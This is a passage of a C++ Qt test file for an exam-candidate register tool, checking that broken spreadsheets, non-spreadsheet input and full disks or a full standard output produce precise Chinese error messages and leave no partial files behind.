        " 'xl/_rels/workbook.xml.rels': '<Relationships xmlns=\"' + ns + 'package/2006/relationships\">'\n"
        "   '<Relationship Id=\"r1\" Type=\"' + rel + '/worksheet\" Target=\"worksheets/sheet1.xml\"/></Relationships>',\n"
        " 'xl/worksheets/sheet1.xml': '<worksheet xmlns=\"' + ns + 'spreadsheetml/2006/main\"><sheetData>'\n"
        "   + row(1, ['姓名', '身份证号码', '准考证号'])\n"
        "   + row(2, ['张伟', '110105199405164657', 'HPJX-01-01']) + '<row r=\"3\"><c t=\"inlineStr\"><<',\n"
        "}\n"
        "with zipfile.ZipFile(sys.argv[1], 'w', zipfile.ZIP_DEFLATED) as z:\n"
        "    for name, text in parts.items():\n"
        "        z.writestr(name, text.encode('utf-8'))\n");
    // An empty result means that Python could not make the workbook. The test checks for it before
    // importing, so this is not mistaken for a fault of the tool.
    if (QProcess::execute(python(), {QStringLiteral("-c"), script, path}) != 0)
        return {};
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

}  // namespace

// A sheet that cannot be read is said where it fails, in the form of the
// rows' own findings: "file:row:COLUMN: 错误：", "file:row: 错误：", "file: 错误：".
void RegisterToolTest::sheetErrorsAreSaidAsRowsAre_data()
{
    QTest::addColumn<QString>("file");
    QTest::addColumn<QByteArray>("sheet");
    QTest::addColumn<QString>("said");
    // The quote is opened in the second value of row 2 and never closed. The message must point to
    // where it opens, B on row 2, although the reader only notices at the end of the file.
    QTest::newRow("row and column") << QStringLiteral(u"名单.csv") << utf8(kHeader) + "a,\"open\nmore,x\n"
                                    << QStringLiteral(u"名单.csv:2:B: 错误：引号没有闭合");
    QTest::newRow("row") << QStringLiteral(u"名单.xlsx") << workbookBrokenInRowThree()
                         << QStringLiteral(u"名单.xlsx:3: 错误：xl/worksheets/sheet1.xml 的 XML 已损坏");
    // These bytes are the start of a PDF file. No row can be blamed, so the message has the file
    // name alone before the word for error.
    QTest::newRow("the file") << QStringLiteral(u"名单.csv") << QByteArray("%PDF-1.4\n%\xE2\xE3\n")
                              << QStringLiteral(u"名单.csv: 错误：");
    // The title is row 1 and the header row 2. With nothing below it, the row named is the
    // header's own.
    QTest::newRow("a header with no one below it") << QStringLiteral(u"名单.csv") << utf8(QStringLiteral(u"考生名单\n") + kHeader)
                                                   << QStringLiteral(u"名单.csv:2: 错误：表头之下没有考生");
}

void RegisterToolTest::sheetErrorsAreSaidAsRowsAre()
{
    QFETCH(QString, file);
    QFETCH(QByteArray, sheet);
    QFETCH(QString, said);
    QVERIFY(!sheet.isEmpty());
    WorkFolder folder;
    writeFile(folder.file(file), sheet);
    const ToolRun run = runRegisterTool({QStringLiteral("import"), file}, folder.path());
    QCOMPARE(run.exitCode, 1);
    // startsWith asks for more than contains: nothing may come before the place of the fault.
    QVERIFY2(run.err.startsWith(said), qPrintable(run.err));
    // The place already names the file, so the sentence after it must not name it a second time.
    QVERIFY2(!run.err.contains(QStringLiteral(u"错误：") + file), qPrintable(run.err));
}

namespace {

// 3000 candidates, every second one without a name when `halfRefused`:
// a register, an export and a rejects file each larger than a 64 KiB disk.
QByteArray manyCandidates(bool halfRefused)
{
    QString sheet = kHeader;
    // Rooms are counted from 1 and padded to two digits, with thirty seats each: candidate 0 is
    // ABCD-01-01 and candidate 2999 is ABCD-100-30. When half are to be refused, the odd ones get
    // an empty name.
    for (int i = 0; i < 3000; ++i)
        sheet += QStringLiteral("%1,%2,ABCD-%3-%4,%5,\n")
                     .arg(halfRefused && i % 2 ? QString() : madeUpName(i), madeUpId(i))
                     .arg(i / 30 + 1, 2, 10, QChar(u'0'))
                     .arg(i % 30 + 1, 2, 10, QChar(u'0'))
                     .arg(kMorning);
    return sheet.toUtf8();
}

}  // namespace

// Each writer, when the disk fills up, names the file it could not write and
// the system's reason, and leaves nothing on the disk.
void RegisterToolTest::aFullDiskIsSaidWithTheFile_data()
{
    QTest::addColumn<QStringList>("arguments");  // DISK stands for the full disk's folder
    QTest::addColumn<QString>("said");
    const QString disk = QStringLiteral("DISK");
    // The expected text differs between the writers: for the register it is 磁盘已满 alone, while the
    // cases below carry the system's own wording as well.
    QTest::newRow("import") << QStringList{QStringLiteral("import"), QStringLiteral(u"名单.csv"), QStringLiteral("-o"),
                                           disk + QStringLiteral("/r.edb")}
                            << QStringLiteral(u"写入 DISK/r.edb 失败：磁盘已满");
    // Only the rejects file goes to the small disk, and the register goes to the ordinary folder.
    // The message has to name the file that failed and not the register.
    QTest::newRow("a rejects file") << QStringList{QStringLiteral("import"), QStringLiteral(u"一半.csv"),
                                                   QStringLiteral("-o"), QStringLiteral("r.edb"),
                                                   QStringLiteral("--skip-invalid"), disk + QStringLiteral("/拒绝.csv")}
                                    << QStringLiteral(u"写入 DISK/拒绝.csv 失败：No space left on device（磁盘已满）");
    QTest::newRow("export to CSV") << QStringList{QStringLiteral("export"), QStringLiteral("-o"),
                                                  disk + QStringLiteral("/x.csv")}
                                   << QStringLiteral(u"写入 DISK/x.csv 失败：No space left on device（磁盘已满）");
    QTest::newRow("a PDF") << QStringList{QStringLiteral("tickets"), QStringLiteral("--room"), QStringLiteral("01"),
                                          QStringLiteral("-o"), disk + QStringLiteral("/t.pdf")}
                           << QStringLiteral(u"写入 DISK/t.pdf 失败：No space left on device（磁盘已满）");
    // The rows are gathered beside the workbook, under a hidden name of its
    // own, before it is zipped: the workbook is the file named.
    QTest::newRow("export to XLSX") << QStringList{QStringLiteral("export"), QStringLiteral("-o"),
                                                   disk + QStringLiteral("/x.xlsx")}
                                    << QStringLiteral(u"写入 DISK/x.xlsx 失败：No space left on device（磁盘已满）");
}

void RegisterToolTest::aFullDiskIsSaidWithTheFile()
{
    QFETCH(QStringList, arguments);
    QFETCH(QString, said);
    // 64 KiB is enough to begin a file and too little to finish one, so the failure comes during
    // writing and not on opening.
    const SmallDisk disk(64);
    // Where such a disk cannot be mounted the test is skipped with the reason, because no other
    // folder could stand in for a full one.
    if (!disk.mounted())
        QSKIP(qPrintable(disk.whyNot()));
    WorkFolder folder;
    writeFile(folder.file(QStringLiteral(u"名单.csv")), manyCandidates(false));
    writeFile(folder.file(QStringLiteral(u"一半.csv")), manyCandidates(true));
    // The register that export and tickets read is made in the ordinary folder, which has room.
    // Only the file named in the arguments goes to the small disk.
    QCOMPARE(runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path()).exitCode, 0);
    // The disk's path is known only at run time, after the table of cases has been built, so the
    // word DISK is replaced in the arguments here and in the expected text below.
    arguments.replaceInStrings(QStringLiteral("DISK"), disk.path());
    const ToolRun run = runRegisterTool(arguments, folder.path());
    QCOMPARE(run.exitCode, 1);
    QVERIFY2(run.err.contains(QString(said).replace(QStringLiteral("DISK"), disk.path())), qPrintable(run.err));
    // Both texts would show that the reason was asked for too late or lost on the way, after some
    // other call had replaced it.
    QVERIFY2(!run.err.contains(QStringLiteral("No such file")) && !run.err.contains(QStringLiteral("Unknown error")),
             qPrintable(run.err));
    // The half-written file and any working file beside it must be gone, so that the disk is as
    // empty as before.
    QCOMPARE(disk.names(), QStringList{});
}

// Standard output has no file name of its own: a failure names it.
void RegisterToolTest::aFullStandardOutputIsNamed()
{
    WorkFolder folder;
    writeFile(folder.file(QStringLiteral(u"名单.csv")), utf8(kHeader + kThree));
    QCOMPARE(runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path()).exitCode, 0);
    // The process is started directly because its standard output has to go to /dev/full, a Linux
    // device that fails each write as a full disk does.
    QProcess process;
    process.setWorkingDirectory(folder.path());
    process.setStandardOutputFile(QStringLiteral("/dev/full"));
    process.start(QStringLiteral(ADMISSION_REGISTER_BINARY), {QStringLiteral("export")});
    QVERIFY(process.waitForFinished(60000));
    const QString err = QString::fromUtf8(process.readAllStandardError());
    // Export must notice that its output was not taken and exit with 1, although all the records
    // could be read.
    QCOMPARE(process.exitCode(), 1);
    QVERIFY2(err.contains(QStringLiteral(u"写入 标准输出 失败：No space left on device（磁盘已满）")), qPrintable(err));
}

// With Qt Widgets in use, QTEST_MAIN creates a QApplication, which the window test needs. The moc
// file is included below because the class with Q_OBJECT is declared in a source file and not in a
// header.
QTEST_MAIN(RegisterToolTest)
#include "test_register_tool.moc"
